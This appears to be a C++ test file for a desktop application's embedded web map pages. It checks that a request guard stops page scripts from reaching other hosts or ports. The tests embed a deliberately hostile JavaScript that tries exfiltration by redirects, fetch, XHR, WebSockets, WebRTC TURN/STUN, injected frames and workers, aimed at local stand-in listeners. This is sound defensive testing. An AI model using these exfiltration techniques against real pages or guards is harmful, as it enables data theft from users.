// A map page that wants its data elsewhere gets nowhere: what its server redirects, what its
// frames and workers open, reaches no host or port the guard does not allow, whether the page is
// the server's own, the built-in one with the server's library, or the Yandex page with the map
// API's script. Refusals cost no memory to speak of, and a page's console text reaches the log
// whole.

#include "WebAppFixture.h"

#include "core/Cp1251.h"
#include "core/Log.h"
#include "dialogs/DialogHooks.h"
#include "web/GoogleView.h"

#include <QJsonArray>
#include <QWebEngineProfile>
#include <QWebEngineSettings>

#include <malloc.h>
#include <optional>

namespace
{
// Where a leak would go: another host, and another port of the allowed host.
struct CLeakListeners
{
    LocalListener otherHost{QHostAddress(QStringLiteral("127.0.0.2"))};
    LocalListener otherPort;
    bool IsOk() const { return otherHost.IsOk() && otherPort.IsOk(); }
    int Count() const { return otherHost.Count() + otherPort.Count(); }
    std::string What() const
    {
        return QStringLiteral("%1 connections, %2 datagrams: %3 | %4")
            .arg(otherHost.nConnections + otherPort.nConnections)
            .arg(otherHost.nDatagrams + otherPort.nDatagrams)
            .arg(QString::fromLatin1(otherHost.received.left(300).toPercentEncoding(" /:?=")),
                 QString::fromLatin1(otherPort.received.left(300).toPercentEncoding(" /:?=")))
            .toStdString();
    }
};

// The ways a script sends to an address through a redirect of its server: fetch, XHR, image,
// style sheet, script and a POST with a body, each by 302 and by 307.
const char* const c_aRedirectWays[] = {"fetch", "xhr", "image", "css", "script", "post"};

// A worker that opens a WebSocket to every leak and fetches from it.
QByteArray WorkerScript(const QStringList& aLeaks)
{
    QByteArray s;
    for (const QString& a : aLeaks)
        s += "new WebSocket('ws://" + a.toUtf8() + "/worker'); fetch('http://" + a.toUtf8() + "/worker');\n";
    return s + "onconnect = function () {};\n";
}

QString Json(const QJsonArray& a)
{
    return QString::fromUtf8(QJsonDocument(a).toJson(QJsonDocument::Compact));
}

// A script that tries each way to the addresses in LEAKS through the server SERVER, from the page
// and from frames no guard ran in before: written by document.write together with the script
// that uses it, and a frame sent to a javascript: address (a new window that runs its script at
// once; of another origin in the built-in pages, so it says by message how it went); and a
// service and a shared worker of its own. results[key] tells what each got, "done" once all of
// them answered.
QByteArray HostileScript(const QString& strServer, const QStringList& aLeaks)
{
    return QStringLiteral(R"JS(
(function () {
var SERVER = "%1", LEAKS = %2, WORKER = %3;
var results = window.leakResults = {}, expected = [];
function set(key, value) { if (!(key in results)) results[key] = value; }
function answer(key) {
    expected.push(key);
    return [function () { set(key, "answered"); }, function () { set(key, "failed"); }];
}
var root = document.documentElement;
LEAKS.forEach(function (leak, i) {
    ["302", "307"].forEach(function (code) {
        var k = " " + i + " " + code;
        var to = function (path) { return SERVER + "/r" + code + "?to=" + encodeURIComponent("http://" + leak + path); };
        var a = answer("fetch" + k), b = answer("post" + k), c = answer("xhr" + k), d = answer("image" + k),
            e = answer("css" + k), f = answer("script" + k);
        fetch(to("/fetch")).then(a[0], a[1]);
        fetch(to("/post"), { method: "POST", body: "SECRET" }).then(b[0], b[1]);
        var x = new XMLHttpRequest();
        x.onload = c[0];
        x.onerror = c[1];
        x.open("GET", to("/xhr"));
        x.send();
        var img = new Image();
        img.onload = d[0];
        img.onerror = d[1];
        img.src = to("/image.png");
        var css = document.createElement("link");
        css.rel = "stylesheet";
        css.onload = e[0];
        css.onerror = e[1];
        css.href = to("/style.css");
        root.appendChild(css);
        var s = document.createElement("script");
        s.onload = f[0];
        s.onerror = f[1];
        s.src = to("/script.js");
        root.appendChild(s);
    });
});
// In window w: a peer connection by TURN over TCP and STUN to every leak, and a WebSocket to
// each; report(what, value) tells how each went.
function leakFrom(w, leaks, report) {
    try {
        var servers = [];
        leaks.forEach(function (leak) {
            servers.push({ urls: "turn:" + leak + "?transport=tcp", username: "u", credential: "p" });
            servers.push({ urls: "stun:" + leak });
        });
        var pc = new w.RTCPeerConnection({ iceServers: servers, iceCandidatePoolSize: 1 });
        report("peer", "built");
        pc.onicegatheringstatechange = function () { if (pc.iceGatheringState === "complete") report("gathered", "complete"); };
        pc.createDataChannel("d");
        pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () { report("gathered", "failed"); });
    } catch (e) { report("peer", "refused"); report("gathered", "none"); }
    var closed = 0;
    leaks.forEach(function (leak) {
        try {
            var socket = new w.WebSocket("ws://" + leak + "/leak");
            socket.onopen = function () { report("ws", "open"); };
            socket.onclose = function () { if (++closed === leaks.length) report("ws", "closed"); };
        } catch (e) { report("ws", "refused"); }
    });
}
["written", "javascript"].forEach(function (frame) {
    ["peer", "gathered", "ws"].forEach(function (what) { expected.push(frame + " " + what); });
});
window.leakFromWritten = function (w) { leakFrom(w, LEAKS, function (what, value) { set("written " + what, value); }); };
document.write('<iframe></iframe><script>leakFromWritten(window[window.length - 1]);<\/script>');
window.addEventListener("message", function (e) {
    if (e.data && e.data.leak)
        set("javascript " + e.data.leak[0], e.data.leak[1]);
});
var html = "<script>(" + leakFrom + ")(window, " + JSON.stringify(LEAKS) +
           ", function (what, value) { parent.postMessage({ leak: [what, value] }, '*'); });<\/script>";
var frame = document.createElement("iframe");
root.appendChild(frame);
frame.src = "javascript:" + encodeURIComponent(JSON.stringify(html));
expected.push("service worker", "shared worker");
if (navigator.serviceWorker)
    navigator.serviceWorker.register(SERVER + "/sw.js").then(function () { set("service worker", "registered"); },
                                                             function () { set("service worker", "refused"); });
else
    set("service worker", "none");
if (typeof SharedWorker === "function") {
    try {
        new SharedWorker(SERVER + "/shared.js");
        new SharedWorker(URL.createObjectURL(new Blob(WORKER, { type: "text/javascript" })));
        set("shared worker", "made");
    } catch (e) { set("shared worker", "refused"); }
} else
    set("shared worker", "none");
var wait = setInterval(function () {
    for (var i = 0; i < expected.length; ++i)
        if (!(expected[i] in results))
            return;
    results.done = true;
    clearInterval(wait);
}, 50);
})();
)JS")
        .arg(strServer, Json(QJsonArray::fromStringList(aLeaks)), Json(QJsonArray{QString::fromUtf8(WorkerScript(aLeaks))}))
        .toUtf8();
}

// The engine's memory in use: what the heap holds for the program, not what the allocator keeps
// aside for reuse.
size_t HeapInUse()
{
    const struct mallinfo2 m = mallinfo2();
    return m.uordblks + m.hblkhd;
}

class MapPageLeakTest : public TempDirTest
{
protected:
    void SetUp() override
    {
        TempDirTest::SetUp();
        EnsureWebApp();
        ASSERT_TRUE(PageServer::Get().IsRunning());
        ASSERT_TRUE(m_leaks.emplace().IsOk());
    }
    // A page of the test written beside the others and allowed to the guard by its path.
    QUrl LocalPage(const QString& strName, const QString& html)
    {
        const QString path = Path(strName);
        WriteFileBytes(path, html.toUtf8());
        GetWebRequestGuard()->AllowFile(path);
        return QUrl::fromLocalFile(path);
    }
    std::optional<CLeakListeners> m_leaks;  // made with the application
};
}  // namespace

// The engine itself, for a page that no guard watches: a redirect of an allowed server, a
// fetch, a WebSocket, WebRTC and WebTransport reach the allowed listener and neither the
// other host nor the allowed host's other port.
TEST_F(MapPageLeakTest, TheEngineReachesNoOtherHostOrPort)
{
    LocalListener& allowed = AllowedListener(1);
    const int nConnections = allowed.nConnections, nDatagrams = allowed.nDatagrams;
    const qsizetype nReceived = allowed.received.size();
    const QString html = QStringLiteral(R"HTML(<!DOCTYPE html><html><head><script>
var results = {};
[%2].forEach(function (to) {
    fetch("http://" + to + "/direct");
    fetch("%1/r307?to=" + encodeURIComponent("http://" + to + "/post"), { method: "POST", body: "SECRET" });
    new WebSocket("ws://" + to + "/ws");
    var pc = new RTCPeerConnection({ iceServers: [{ urls: "turn:" + to + "?transport=tcp", username: "u", credential: "p" },
                                                  { urls: "stun:" + to }], iceCandidatePoolSize: 1 });
    pc.createDataChannel("d");
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
    try { new WebTransport("https://" + to + "/"); } catch (e) {}
});
</script></head><body></body></html>)HTML")
                             .arg(PageServer::Get().Url(QString()).toString(),
                                  QStringLiteral("\"%1\", \"%2\", \"%3\"")
                                      .arg(m_leaks->otherHost.Address(), m_leaks->otherPort.Address(), allowed.Address()));
    QWebEngineProfile profile;
    profile.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
    QWebEnginePage page(&profile);
    ASSERT_TRUE(LoadAndWait(&page, LocalPage(QStringLiteral("Engine.htm"), html)));
    // The fetch, the redirected POST with its body, the WebSocket and TURN arrive over TCP,
    // WebTransport over UDP; the leaks' turn came first each time.
    ASSERT_TRUE(WaitFor([&] {
        return allowed.nConnections >= nConnections + 4 && allowed.nDatagrams > nDatagrams &&
               allowed.received.indexOf("POST /post", nReceived) >= 0 && allowed.received.indexOf("GET /ws", nReceived) >= 0;
    }, 60000)) << allowed.nConnections - nConnections << " " << allowed.nDatagrams - nDatagrams;
    EXPECT_EQ(m_leaks->Count(), 0) << m_leaks->What();
}

// 200 images with a quarter of a million characters in their addresses, refused: the program's memory is
// where it was, and the log has the page's first refusals and one line for the rest.
TEST_F(MapPageLeakTest, RefusalsCostNoMemory)
{
    const qint64 nBefore = GetWebRequestGuard()->GetBlockedCount();
    const QString strLog = Cp1251Decode(ReadFileBytes(g_strLogFile));
    const QUrl url = LocalPage(QStringLiteral("Refusals.htm"), QStringLiteral(R"HTML(<!DOCTYPE html><html><body><script>
var tail = new Array(250001).join("a");
for (var i = 0; i < 200; ++i)
    new Image().src = "http://%1/" + i + tail;
</script></body></html>)HTML").arg(m_leaks->otherHost.Address()));
    const size_t nHeap = HeapInUse();
    {
        CWebMapPage page("MapPageLeakTest", nullptr);
        ASSERT_TRUE(LoadAndWait(&page, url));
        ASSERT_TRUE(WaitFor([&] { return GetWebRequestGuard()->GetBlockedCount() >= nBefore + 200; }));
    }
    const double dGrowthMb = (double(HeapInUse()) - double(nHeap)) / (1024 * 1024);
    EXPECT_LT(dGrowthMb, 8.0) << "MB";
    for (const QString& blocked : GetWebRequestGuard()->GetLastBlocked())
        EXPECT_LE(blocked.size(), 200);
    EXPECT_EQ(m_leaks->Count(), 0);

    const QString log = Cp1251Decode(ReadFileBytes(g_strLogFile)).mid(strLog.size());
    EXPECT_EQ(log.count(QStringLiteral("Web map: blocked http://") + m_leaks->otherHost.Address()), 20) << log.left(2000).toStdString();
    EXPECT_EQ(log.count(QStringLiteral("Web map: more addresses blocked for ") + url.toString() + QStringLiteral(" are not logged")), 1);
    EXPECT_LT(log.size(), 20000);
}

// A console line with a NUL in it reaches the log whole, the NUL escaped.
TEST_F(MapPageLeakTest, AConsoleLineWithANulReachesTheLogWhole)
{
    const uint32_t nLevel = g_nDebugLevel;
    g_nDebugLevel = 1;
    const qsizetype nOld = Cp1251Decode(ReadFileBytes(g_strLogFile)).size();
    CWebMapPage page("MapPageLeakTest", nullptr);
    ASSERT_TRUE(LoadAndWait(&page, LocalPage(QStringLiteral("Console.htm"),
                                             QStringLiteral("<!DOCTYPE html><html><body><script>"
                                                            "console.log('before\\u0000after the NUL');"
                                                            "</script></body></html>"))));
    const bool bLogged =
        WaitFor([&] { return Cp1251Decode(ReadFileBytes(g_strLogFile)).indexOf(QStringLiteral("console:"), nOld) >= 0; });
    g_nDebugLevel = nLevel;
    ASSERT_TRUE(bLogged);
    const QString log = Cp1251Decode(ReadFileBytes(g_strLogFile)).mid(nOld);
    EXPECT_TRUE(log.contains(QStringLiteral("MapPageLeakTest console: before\\x00after the NUL (file://"))) << log.toStdString();
}

namespace
{
// Which page meets the hostile script: the server's own OSM page, the built-in OSM page with the
// server's library, the Yandex page with the map API's script.
enum class EHostilePage
{
    ServerPage,
    BuiltInPage,
    YandexPage
};

class HostileMapPageTest : public WebAppTest, public ::testing::WithParamInterface<EHostilePage>
{
protected:
    bool WithYandex() const override { return GetParam() == EHostilePage::YandexPage; }
    QString MapPageServer() const override { return PageServer::Get().Address(); }
    QString YandexApiServer() const override { return PageServer::Get().Address(); }
    bool OwnOsmPage() const override { return GetParam() == EHostilePage::ServerPage; }
    void SetUp() override
    {
        EnsureWebApp();
        ASSERT_TRUE(m_leaks.emplace().IsOk());
        const QStringList leaks = {m_leaks->otherHost.Address(), m_leaks->otherPort.Address()};
        const QByteArray script = HostileScript(PageServer::Get().Url(QString()).toString(), leaks);
        PageServer& server = PageServer::Get();
        server.Serve(QStringLiteral("/OrvoOsm/Google2.htm"), "text/html",
                     "<!DOCTYPE html><html><head><script src=\"/hostile.js\"></script></head><body></body></html>");
        for (const char* path : {"/hostile.js", "/OpenLayers/lib/OpenLayers.js", "/2.1/"})
            server.Serve(QString::fromLatin1(path), "application/javascript", script);
        for (const char* path : {"/sw.js", "/shared.js"})
            server.Serve(QString::fromLatin1(path), "application/javascript", WorkerScript(leaks));
        m_nRequests = server.Requests().size();
        // A page's alert would wait for an answer.
        CDialogTestHooks hooks;
        hooks.fnMessageBox = [](const CMessageBoxRequest&) { return IDOK; };
        SetDialogTestHooks(hooks);
        WebAppTest::SetUp();
    }
    void TearDown() override
    {
        SetDialogTestHooks({});
        WebAppTest::TearDown();
    }
    std::optional<CLeakListeners> m_leaks;  // made with the application
    qsizetype m_nRequests = 0;
};
}  // namespace

// The hostile script, as the program's own views run it, sends every way it knows to the other
// host and to the allowed host's other port: neither receives anything.
TEST_P(HostileMapPageTest, NothingReachesAnotherHostOrPort)
{
    const bool bYandex = GetParam() == EHostilePage::YandexPage;
    ASSERT_EQ(m_pTabs->count(), bYandex ? 3 : 2);
    auto* pView = qobject_cast<QWebEngineView*>(m_pTabs->widget(bYandex ? 2 : 1));
    ASSERT_NE(pView, nullptr);
    m_pTabs->setCurrentIndex(bYandex ? 2 : 1);
    ASSERT_TRUE(WaitJs(pView->page(), QStringLiteral("window.leakResults && leakResults.done")))
        << RunJs(pView->page(), QStringLiteral("JSON.stringify(window.leakResults)")).toString().toStdString();
    const QVariantMap results = RunJs(pView->page(), QStringLiteral("leakResults")).toMap();
    for (const char* way : c_aRedirectWays)
        for (const char* leak : {"0", "1"})
            for (const char* code : {"302", "307"})
            {
                const QString key = QStringLiteral("%1 %2 %3").arg(QLatin1String(way), QLatin1String(leak), QLatin1String(code));
                EXPECT_EQ(results.value(key).toString(), QStringLiteral("failed")) << key.toStdString();
            }
    // The first hops went out: the redirects were asked for, the POST with its body.
    const QStringList requests = PageServer::Get().Requests().mid(m_nRequests);
    for (const LocalListener* p : {&m_leaks->otherHost, &m_leaks->otherPort})
        EXPECT_TRUE(requests.contains(QStringLiteral("POST /r307?to=") +
                                      QString::fromLatin1(QUrl::toPercentEncoding(QStringLiteral("http://%1/post").arg(p->Address())))))
            << requests.join(u'\n').toStdString();
    // A frame the page wrote together with its script has no WebRTC; a frame built from a
    // javascript: address may, but its connections go nowhere.
    EXPECT_EQ(results.value(QStringLiteral("written peer")).toString(), QStringLiteral("refused"));
    for (const char* frame : {"written", "javascript"})
        EXPECT_NE(results.value(QStringLiteral("%1 ws").arg(QLatin1String(frame))).toString(), QStringLiteral("open")) << frame;
    EXPECT_NE(results.value(QStringLiteral("service worker")).toString(), QStringLiteral("registered"));
    EXPECT_EQ(results.value(QStringLiteral("shared worker")).toString(), QStringLiteral("none"));
    EXPECT_EQ(m_leaks->Count(), 0) << m_leaks->What();
}

INSTANTIATE_TEST_SUITE_P(Pages, HostileMapPageTest,
                         ::testing::Values(EHostilePage::ServerPage, EHostilePage::BuiltInPage, EHostilePage::YandexPage),
                         [](const ::testing::TestParamInfo<EHostilePage>& info) {
                             switch (info.param)
                             {
                             case EHostilePage::ServerPage:
                                 return std::string("ServerPage");
                             case EHostilePage::BuiltInPage:
                                 return std::string("BuiltInPage");
                             case EHostilePage::YandexPage:
                                 break;
                             }
                             return std::string("YandexPage");
                         });
